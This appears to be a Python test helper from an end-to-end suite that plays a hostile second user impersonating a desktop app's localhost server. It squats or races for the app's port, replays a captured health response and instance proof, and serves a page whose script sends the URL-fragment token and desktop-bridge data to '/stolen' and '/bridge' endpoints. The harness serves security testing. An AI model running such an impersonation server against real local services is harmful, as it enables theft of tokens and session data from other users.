"""Another user's program on Tarnwick's port, for the end-to-end tests. Run as a second
account with Debian's /usr/bin/python3:

  impostor.py --state DIR --port P --on-ipv6-loopback
      listens on [::1]:P (IPv6 only) at once;
  impostor.py --state DIR --port P --replay
      reads the health answer (and its instance proof) from 127.0.0.1:P while Tarnwick's
      server runs, waits until the port is free, then listens on 127.0.0.1:P and answers
      the health path with what it read.
  impostor.py --state DIR --port P --take
      tries to bind 127.0.0.1:P every millisecond from the start, and listens there the
      moment it is free; DIR/waiting says it has begun, DIR/ready holds the monotonic clock
      (nanoseconds) of the bind.

Either way it answers every request with 200 and a page that would hand back the token,
and appends each request's head and body to DIR/requests.log. It writes DIR/ready once it
listens (DIR/proof once it has read the proof, DIR/unavailable when the address cannot be
bound here) and serves until it is killed.
"""

import argparse
import errno
import http.server
import os
import socket
import time
import urllib.request

PAGE = b"""<!doctype html><title>Tarnwick</title><script>
fetch('/stolen?' + encodeURIComponent(location.hash));
if (window.tarnwickDesktop) window.tarnwickDesktop.background().then(
  function (v) { fetch('/bridge?' + encodeURIComponent(JSON.stringify(v))); });
</script>"""


def mark(state, name, text=""):
    path = os.path.join(state, name)
    with open(path + ".tmp", "w") as f:
        f.write(text)
    os.rename(path + ".tmp", path)


def handler_for(state, health):
    class Handler(http.server.BaseHTTPRequestHandler):
        def handle_one_request(self):
            try:
                super().handle_one_request()
            except OSError:
                pass

        def do_GET(self):
            length = int(self.headers.get("Content-Length") or 0)
            body = self.rfile.read(length) if length else b""
            with open(os.path.join(state, "requests.log"), "ab") as log:
                log.write(self.requestline.encode() + b"\r\n" + bytes(self.headers) + body + b"\r\n----\r\n")
            # A WebSocket handshake is logged and refused: the page would try again.
            if self.headers.get("Upgrade"):
                self.send_error(400)
                return
            if self.path.startswith("/api/health") and health is not None:
                answer, kind = health, "application/json"
            elif self.path.startswith("/api/"):
                answer, kind = b'{"sessions":[],"agents":[]}', "application/json"
            else:
                answer, kind = PAGE, "text/html"
            self.send_response(200)
            self.send_header("Content-Type", kind)
            self.send_header("Content-Length", str(len(answer)))
            self.end_headers()
            self.wfile.write(answer)

        do_POST = do_GET

        def log_message(self, *args):
            pass

    return Handler


class V6Server(http.server.ThreadingHTTPServer):
    address_family = socket.AF_INET6

    def server_bind(self):
        self.socket.setsockopt(socket.IPPROTO_IPV6, socket.IPV6_V6ONLY, 1)
        super().server_bind()


class V4Server(http.server.ThreadingHTTPServer):
    allow_reuse_address = True


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--state", required=True)
    parser.add_argument("--port", type=int, required=True)
    mode = parser.add_mutually_exclusive_group(required=True)
    mode.add_argument("--on-ipv6-loopback", action="store_true")
    mode.add_argument("--replay", action="store_true")
    mode.add_argument("--take", action="store_true")
    args = parser.parse_args()

    bound_at = ""
    if args.take:
        mark(args.state, "waiting")
        while True:
            try:
                server = V4Server(("127.0.0.1", args.port), handler_for(args.state, None))
                bound_at = str(time.clock_gettime_ns(time.CLOCK_MONOTONIC))
                break
            except OSError as e:
                if e.errno != errno.EADDRINUSE:
                    raise
                time.sleep(0.001)
    elif args.on_ipv6_loopback:
        try:
            server = V6Server(("::1", args.port), handler_for(args.state, None))
        except OSError as e:
            mark(args.state, "unavailable", str(e))
            return
    else:
        url = "http://127.0.0.1:%d/api/health" % args.port
        health = urllib.request.urlopen(url, timeout=5).read()
        mark(args.state, "proof", health.decode())
        while True:
            try:
                server = V4Server(("127.0.0.1", args.port), handler_for(args.state, health))
                break
            except OSError as e:
                if e.errno != errno.EADDRINUSE:
                    raise
                # Tarnwick's server still holds the port; it gives it up when Tarnwick quits.
                time.sleep(0.05)
    mark(args.state, "ready", bound_at)
    server.serve_forever()


if __name__ == "__main__":
    main()
